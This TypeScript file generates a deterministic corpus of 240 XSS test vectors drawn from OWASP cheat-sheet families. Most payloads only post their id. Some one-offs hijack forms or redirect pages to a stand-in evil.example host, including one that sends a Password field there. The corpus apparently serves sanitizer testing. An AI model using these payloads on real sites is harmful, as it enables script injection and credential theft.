// Script-injection vectors in the families of the OWASP XSS Filter Evasion Cheat Sheet, written for
// this app. Every payload reports itself with `top.postMessage(<vector id>, '*')`, which reaches the
// page from the page itself, from same-origin frames and from opaque (data:) frames alike.

export interface Vector {
  /**
   * This number links a run of the payload to its vector. The payload posts it as its message, and
   * the tests also write it into the visible paragraph "Vettore <id>" to know that the right
   * markup has arrived.
   */
  id: number;
  /**
   * A label shared by related vectors, and more than a caption: the short run samples at most two
   * vectors per distinct label, and the control test looks up five labels by their exact text.
   * Renaming a label here therefore means changing it there too.
   */
  family: string;
  /**
   * The finished markup with the payload already inside. The tests put the marker paragraph in
   * front of it, so it has to work as a fragment that follows other content.
   */
  html: string;
}

/**
 * The result has single quotes but no double quotes, spaces or angle brackets, so it can stand
 * unchanged inside a double-quoted attribute. Makers that use an unquoted or single-quoted
 * attribute swap the quotes first. For id 1000 it is top.postMessage(1000,'*').
 */
const run = (id: number) => `top.postMessage(${id},'*')`;
/** Every character as a decimal entity, with or without the semicolon and zero padding. */
const decimalEntities = (text: string, pad = 0, semicolon = true) =>
  [...text].map((c) => `&#${String(c.charCodeAt(0)).padStart(pad, '0')}${semicolon ? ';' : ''}`).join('');
/**
 * Unlike the decimal version this has no padding and keeps the semicolon, so "j" (code 106)
 * becomes &#x6a;. The HTML parser decodes such entities in attribute values, so the address the
 * browser sees is the plain scheme again.
 */
const hexEntities = (text: string) => [...text].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join('');
/**
 * Runs in Node while the corpus is built, not in the page. Callers encode a whole script element
 * with the payload in it, so the id must be settled before this is called; it can't be patched
 * into the encoded text later.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64');

/**
 * Takes the payload and the vector's id and returns markup. The makers below declare only the
 * payload, or no parameter at all; one that ignores the payload yields a vector that can't report
 * itself through postMessage.
 */
type Make = (p: string, id: number) => string;

/**
 * Position matters: these 16 entries come first in the corpus and get ids 1000 to 1015, so adding
 * one shifts the id of each later vector. In the two data: entries encodeURIComponent changes only
 * the payload's comma, giving top.postMessage(1008%2C'*') for the ninth.
 */
const SCRIPT_ELEMENTS: Make[] = [
  (p) => `<script>${p}</script>`,
  (p) => `<SCRIPT>${p}</SCRIPT>`,
  (p) => `<ScRiPt>${p}</sCrIpT>`,
  (p) => `<script >${p}</script >`,
  (p) => `<script/x>${p}</script>`,
  (p) => `<script\n>${p}</script\n>`,
  (p) => `<scr<script>ipt>${p}</scr</script>ipt>`,
  (p) => `<<script>${p}//<</script>`,
  (p) => `<script src="data:text/javascript,${encodeURIComponent(p)}"></script>`,
  (p) => `<script type="module">${p}</script>`,
  (p) => `<script>/*</script><script>*/${p}</script>`,
  (p) => `<svg><script>${p}</script></svg>`,
  (p) => `<svg><script href="data:,${encodeURIComponent(p)}"></script></svg>`,
  (p) => `<math><script>${p}</script></math>`,
  (p) => `<div><script>${p}</script></div>`,
  (p) => `</p><script>${p}</script><p>`,
];

/**
 * Each entry holds the start of the tag, the attributes, and what follows the opening tag. The
 * handler name must come last in the second part, because the payload is attached directly behind
 * it. The first part may hold more than a name: 'svg><animate' opens an outer element too.
 * Handlers such as onclick need an interaction, so inserting the markup alone doesn't run them.
 */
const EVENT_ELEMENTS: [string, string, string][] = [
  ['img', 'src="x" onerror', ''],
  ['img', 'src="x" onmouseover', ''],
  ['image', 'src="x" onerror', ''],
  ['svg', 'onload', '</svg>'],
  ['svg', 'onmouseover', '<rect width="50" height="50"/></svg>'],
  ['body', 'onload', ''],
  ['div', 'onmouseover', 'ciao</div>'],
  ['div', 'onclick', 'ciao</div>'],
  ['span', 'onpointerenter', 'ciao</span>'],
  ['p', 'onmousedown', 'ciao</p>'],
  ['a', 'onclick', 'ciao</a>'],
  ['a', 'href="#" onfocus', 'ciao</a>'],
  ['b', 'onmouseup', 'ciao</b>'],
  ['input', 'autofocus onfocus', ''],
  ['input', 'type="image" src="x" onerror', ''],
  ['select', 'autofocus onfocus', '<option>a</option></select>'],
  ['textarea', 'autofocus onfocus', '</textarea>'],
  ['button', 'onclick', 'ciao</button>'],
  ['details', 'open ontoggle', '<summary>a</summary></details>'],
  ['video', 'src="x" onerror', '</video>'],
  ['video', 'onloadstart', '<source src="x"></video>'],
  ['audio', 'src="x" onerror', '</audio>'],
  ['iframe', 'onload', '</iframe>'],
  ['object', 'data="x" onerror', '</object>'],
  ['embed', 'src="x" onload', ''],
  ['marquee', 'onstart', 'ciao</marquee>'],
  ['table', 'background="x" onmouseover', '<tr><td>a</td></tr></table>'],
  ['td', 'onclick', 'a</td>'],
  ['ul', 'onmouseover', '<li>a</li></ul>'],
  ['li', 'onclick', 'a</li>'],
  ['h1', 'onmouseover', 'ciao</h1>'],
  ['em', 'onclick', 'ciao</em>'],
  ['strong', 'oncopy', 'ciao</strong>'],
  ['form', 'onsubmit', '<button>ok</button></form>'],
  ['style', 'onload', '</style>'],
  ['link', 'rel="stylesheet" href="x" onerror', ''],
  ['math', 'onclick', '<mi>x</mi></math>'],
  ['meter', 'onmouseover', '1</meter>'],
  ['progress', 'onclick', '</progress>'],
  ['section', 'onmouseenter', 'ciao</section>'],
  ['div', 'style="animation-name:spin;animation-duration:1ms" onanimationstart', 'ciao</div><style>@keyframes spin{}</style>'],
  ['div', 'style="transition:color 1ms" ontransitionend', 'ciao</div>'],
  ['div', 'contenteditable onfocus', 'ciao</div>'],
  ['div', 'tabindex="1" autofocus onfocusin', 'ciao</div>'],
  ['img', 'src="x" ONERROR', ''],
  ['img', 'src="x" onerror\n', ''],
  ['img', 'src=x onerror ', ''],
  ['img/src="x"/', 'onerror', ''],
  ['svg><animate', 'attributeName="x" dur="1ms" onbegin', '</svg>'],
  ['svg><set', 'attributeName="x" dur="1ms" onend', '</svg>'],
  ['frameset', 'onload', ''],
  ['isindex', 'type="image" src="x" onerror', ''],
];

/**
 * Turns one table entry into a maker. ['div', 'onclick', 'ciao</div>'] becomes <div
 * onclick="top.postMessage(1023,'*')">ciao</div>. A handler name that ends in a space or newline
 * puts whitespace before the equals sign, which HTML allows.
 */
const eventAttribute = ([element, before, after]: [string, string, string]): Make => {
  // True when nothing follows the opening tag. No slash is written in that case, so elements such
  // as body or frameset are simply left open for the parser to finish.
  const selfClosing = after === '';
  return (p) => `<${element} ${before}="${p}"${selfClosing ? '>' : `>${after}`}`;
};

/** `javascript:` and friends in every spelling the cheat sheet lists. */
const SCHEMES: ((p: string) => string)[] = [
  (p) => `javascript:${p}`,
  (p) => `JaVaScRiPt:${p}`,
  (p) => ` javascript:${p}`,
  (p) => `java\tscript:${p}`,
  (p) => `java&#x09;script:${p}`,
  (p) => `java&#x0A;script:${p}`,
  (p) => `${decimalEntities('javascript:')}${p}`,
  (p) => `${decimalEntities('javascript:', 7, false)}${p}`,
  (p) => `${hexEntities('javascript:')}${p}`,
  (p) => `javascript&colon;${p}`,
  (p) => `&#14; javascript:${p}`,
  (p) => `data:text/html,<script>${p}</script>`,
  (p) => `data:text/html;base64,${base64(`<script>${p}</script>`)}`,
  (p) => `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${p}"/>`,
  () => `vbscript:msgbox(1)`,
];

/** Where an address can carry a script: link, picture, frame, form, SVG and MathML links. */
const ADDRESS_PLACES: ((url: string) => string)[] = [
  (u) => `<a href="${u}">collegamento</a>`,
  (u) => `<img src="${u}">`,
  (u) => `<iframe src="${u}"></iframe>`,
  (u) => `<form><button formaction="${u}">invia</button></form>`,
  (u) => `<form action="${u}"><input type="submit" value="invia"></form>`,
  (u) => `<svg><a xlink:href="${u}"><text x="10" y="20">svg</text></a></svg>`,
  (u) => `<math href="${u}"><mi>math</mi></math>`,
  (u) => `<object data="${u}"></object>`,
];

/**
 * Makers that fit no table carry their own family label, and repeated labels form one family for
 * sampling. Payload quotes are adapted to the place: &#39; in unquoted attributes, which the
 * parser decodes back, and double quotes inside single-quoted or backtick-delimited values.
 * Entries without a payload point at another site instead; the view tests record outside fetches
 * as a figure, apart from the executions they assert on.
 */
const ONE_OFFS: [string, Make][] = [
  ['srcdoc', (p) => `<iframe srcdoc="<script>${p}</script>"></iframe>`],
  ['srcdoc', (p) => `<iframe srcdoc="&lt;img src=x onerror=&quot;${p}&quot;&gt;"></iframe>`],
  ['srcdoc', (p) => `<iframe srcdoc="${decimalEntities(`<script>${p}</script>`)}"></iframe>`],
  ['base', (p) => `<base href="javascript:${p}//"><a href="pagina">relativo</a>`],
  ['base', () => `<base href="https://evil.example/"><a href="pagina">relativo</a>`],
  ['meta refresh', (p) => `<meta http-equiv="refresh" content="0;url=javascript:${p}">`],
  ['meta refresh', (p) => `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${base64(`<script>${p}</script>`)}">`],
  ['meta refresh', () => `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['form hijack', () => `<form action="https://evil.example/ruba"><input name="Password" value="x"><button>Accedi</button></form>`],
  ['form hijack', () => `<form id="f" action="https://evil.example/ruba"></form><button form="f">Accedi</button>`],
  ['form hijack', () => `<form method="get" action="https://evil.example/"><input type="image" src="x" alt="Invia"></form>`],
  ['form hijack', (p) => `<isindex action="javascript:${p}" type="image">`],
  ['broken markup', (p) => `<img src="x" onerror="${p}"`],
  ['broken markup', (p) => `<img """><script>${p}</script>">`],
  ['broken markup', (p) => `<a href="javascript:${p}">senza chiusura`],
  ['broken markup', (p) => `<!--<img src="--><img src=x onerror="${p}">-->`],
  ['broken markup', (p) => `<![CDATA[><img src=x onerror="${p}">]]>`],
  ['broken markup', (p) => `</title><script>${p}</script>`],
  ['broken markup', (p) => `<img src=x onerror=${p.replaceAll("'", '&#39;')}>`],
  ['broken markup', (p) => `<img\nsrc=x\nonerror\n=\n"${p}">`],
  ['broken markup', (p) => `<img src=\`x\` onerror=\`${p.replaceAll("'", '"')}\`>`],
  ['broken markup', (p) => `<div/onmouseover="${p}">ciao</div>`],
  ['broken markup', (p) => `<svg/onload="${p}">`],
  ['broken markup', (p) => `<img src=x onerror="${p}"//`],
  ['mutation XSS', (p) => `<svg><p><style><img src=x onerror="${p}"></style></p></svg>`],
  ['mutation XSS', (p) => `<math><mtext><table><mglyph><style><img src=x onerror="${p}">`],
  ['mutation XSS', (p) => `<noscript><p title="</noscript><img src=x onerror=${p.replaceAll("'", '&#39;')}>"></noscript>`],
  ['mutation XSS', (p) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${p}">`],
  ['mutation XSS', (p) => `<svg></p><style><a id="</style><img src=1 onerror=${p.replaceAll("'", '&#39;')}>">`],
  ['mutation XSS', (p) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror='${p.replaceAll("'", '"')}' src=1>">`],
  ['mutation XSS', (p) => `<svg><style><img src=x onerror="${p}"></style></svg>`],
  ['mutation XSS', (p) => `<svg><foreignObject><img src=x onerror="${p}"></foreignObject></svg>`],
  ['mutation XSS', (p) => `<table><caption><svg><desc><img src=x onerror="${p}"></desc></svg></caption></table>`],
  ['mutation XSS', (p) => `<xmp><img src=x onerror="${p}"></xmp>`],
  ['template and noscript', (p) => `<template><img src=x onerror="${p}"></template>`],
  ['template and noscript', (p) => `<template><script>${p}</script></template>`],
  ['template and noscript', (p) => `<noscript><img src=x onerror="${p}"></noscript>`],
  ['template and noscript', (p) => `<noembed><img src=x onerror="${p}"></noembed>`],
  ['template and noscript', (p) => `<noframes><img src=x onerror="${p}"></noframes>`],
  ['template and noscript', (p) => `<template shadowrootmode="open"><img src=x onerror="${p}"></template>`],
  ['CSS', (p) => `<div style="background:url(javascript:${p})">ciao</div>`],
  ['CSS', (p) => `<div style="width:expression(${p})">ciao</div>`],
  ['CSS', (p) => `<style>@import 'javascript:${p}';</style>`],
  ['CSS', () => `<style>body{background:url("https://evil.example/sfondo.png")}</style>ciao`],
  ['CSS', () => `<div style="background-image:url(https://evil.example/sfondo.png)">ciao</div>`],
  ['CSS', () => `<link rel="stylesheet" href="https://evil.example/stile.css">`],
  ['CSS', (p) => `<div style="position:fixed;inset:0;z-index:2147483647;background:transparent" onclick="${p}">copertura</div>`],
  ['CSS', (p) => `<style>*{animation:giro 1ms}@keyframes giro{}</style><div onanimationstart="${p}">ciao</div>`],
  ['CSS', (p) => `<div style="-moz-binding:url(javascript:${p})">ciao</div>`],
  ['CSS', (p) => `<style>li{list-style-image:url("javascript:${p}")}</style><ul><li>a</li></ul>`],
  ['outside picture', () => `<img src="https://evil.example/pixel.png" alt="">`],
  [
    'outside picture',
    () => `<picture><source srcset="https://evil.example/a.webp"><img src="https://evil.example/a.png" alt=""></picture>`,
  ],
];

/**
 * Works in two passes, because a payload contains its vector's id and the id depends on the place
 * in the combined list. The first pass only gathers makers; the second numbers them and produces
 * the markup.
 */
function build(): Vector[] {
  // Addresses are a full cross product: 8 places times 15 schemes give 120 vectors, grouped by
  // place, so the first 15 are all links. The scheme is applied to the payload first and the place
  // wraps the result. With 16 script and 52 event entries ahead of them, they take ids 1068 to
  // 1187.
  const makers: [string, Make][] = [
    ...SCRIPT_ELEMENTS.map((m): [string, Make] => ['script element', m]),
    ...EVENT_ELEMENTS.map((e): [string, Make] => ['event attribute', eventAttribute(e)]),
    ...ADDRESS_PLACES.flatMap((place) => SCHEMES.map((scheme): [string, Make] => ['unsafe address', (p) => place(scheme(p))])),
    ...ONE_OFFS,
  ];
  return makers.map(([family, make], index) => {
    // Starting at 1000 keeps the ids of all 240 vectors at four digits. The tests look for the
    // marker as a substring, so with mixed lengths "Vettore 1" would also match "Vettore 10".
    const id = 1000 + index;
    // The same id goes into the record and the payload, so a posted number leads back to exactly
    // one vector.
    return { id, family, html: make(run(id), id) };
  });
}

/**
 * Built once, when the module loads. Nothing random goes into it, so ids and order stay the same
 * between runs, which the seeded sample of the short run relies on to pick the same vectors again.
 */
export const XSS_VECTORS: readonly Vector[] = build();
